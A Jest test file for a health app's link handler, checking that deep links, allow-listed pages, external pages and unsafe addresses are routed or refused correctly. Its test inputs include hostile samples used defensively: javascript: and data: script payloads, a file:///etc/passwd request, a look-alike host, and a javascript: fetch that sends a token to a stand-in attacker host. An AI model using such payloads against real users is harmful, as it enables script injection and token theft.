import { startTranslations } from '#/i18n';
import { navigationRef } from '#/navigation/navigationRef';
import { setBrowserForTests, type BrowserPort } from '#/platform/browser';
import type { CallLog } from '#/testing/callLog';
import { installFakes } from '#/testing/ports';

import { openLink } from './openLink';

jest.mock('#/config/settings', () => ({
  settings: jest
    .requireActual<typeof import('#/testing/linkSettings')>('#/testing/linkSettings')
    .linkTestSettings(),
}));

let log: CallLog;
let restoreFakes: () => void = () => undefined;
let opened: string[];
let dispatch: jest.SpyInstance;
let navigate: jest.SpyInstance;

beforeAll(() => startTranslations());

beforeEach(() => {
  log = [];
  opened = [];
  restoreFakes = installFakes({}, log).restore;
  setBrowserForTests({
    openInBrowser: async (url: string) => void opened.push(url),
    openUrl: async (url: string) => void opened.push(`system ${url}`),
  } as BrowserPort);
  jest.spyOn(navigationRef, 'isReady').mockReturnValue(true);
  dispatch = jest.spyOn(navigationRef, 'dispatch').mockImplementation(() => undefined);
  navigate = jest.spyOn(navigationRef, 'navigate').mockImplementation(() => undefined);
});

afterEach(() => {
  jest.restoreAllMocks();
  restoreFakes();
  setBrowserForTests(undefined);
});

const breadcrumbs = () =>
  log.filter((entry) => entry.call === 'addBreadcrumb').map((e) => e.args[0]);

describe('openLink', () => {
  it.each([
    ['the own scheme with a known path', 'devivod://routines', 'deepLink'],
    ['the own scheme with parameters', 'devivod://scoreDetail/sleep', 'deepLink'],
    ['the own scheme with an unknown path', 'devivod://nowhere', 'refused'],
    ['the own scheme with an invalid parameter', 'devivod://scoreDetail/strength', 'refused'],
    ['an allow-listed https page', 'https://help.vesk.health/article/1', 'inApp'],
    ['the web-app host', 'https://app.vesk.health/terms', 'inApp'],
    ['the feedback board', 'https://feedback.vesk.health/?type=feature', 'inApp'],
    ['an allow-listed host with a user in it', 'https://x@help.vesk.health/', 'external'],
    ['another https page', 'https://example.com/page', 'external'],
    ['a look-alike host', 'https://help.vesk.health.evil.example/', 'external'],
    ['plain http', 'http://help.vesk.health/', 'refused'],
    ['javascript:', 'javascript:alert(1)', 'refused'],
    ['data:', 'data:text/html,<script>alert(1)</script>', 'refused'],
    ['file:', 'file:///etc/passwd', 'refused'],
    ['intent:', 'intent://scan/#Intent;scheme=zxing;end', 'refused'],
    ['an unparsable address', 'not a link', 'refused'],
  ])('%s: %s', async (_label, url, outcome) => {
    expect(await openLink(url, 'test')).toBe(outcome);
  });

  it('navigates a known app path through the deep-link table', async () => {
    await openLink('devivod://scoreDetail/sleep', 'coach message');
    expect(dispatch).toHaveBeenCalledTimes(1);
    expect(JSON.stringify(dispatch.mock.calls[0]![0])).toContain('"category":"sleep"');
    expect(opened).toEqual([]);
  });

  it('opens allow-listed pages in the in-app web page and others in the system browser', async () => {
    await openLink('https://help.vesk.health/a', 'scores help');
    await openLink('https://example.com/b', 'coach message');
    expect(navigate).toHaveBeenCalledWith('webview', { uri: 'https://help.vesk.health/a' });
    expect(opened).toEqual(['https://example.com/b']);
  });

  it('reports a browser that cannot open an address, and does not reject', async () => {
    setBrowserForTests({
      openInBrowser: () => Promise.reject(new Error('no browser')),
    } as unknown as BrowserPort);
    await expect(openLink('https://example.com/', 'more tab')).resolves.toBe('external');
    expect(log.find((entry) => entry.call === 'captureException')?.args[1]).toEqual({
      transaction: 'openLink',
      extra: { source: 'more tab', kind: 'external' },
    });
  });

  it('reports a refused link as a breadcrumb without the address', async () => {
    await openLink('javascript:fetch("https://evil.example/?t="+token)', 'coach message');
    expect(navigate).not.toHaveBeenCalled();
    expect(dispatch).not.toHaveBeenCalled();
    expect(opened).toEqual([]);
    expect(breadcrumbs()).toEqual([
      {
        category: 'link',
        level: 'warning',
        message: 'Refused link',
        data: { source: 'coach message', reason: 'scheme javascript:' },
      },
    ]);
  });
});
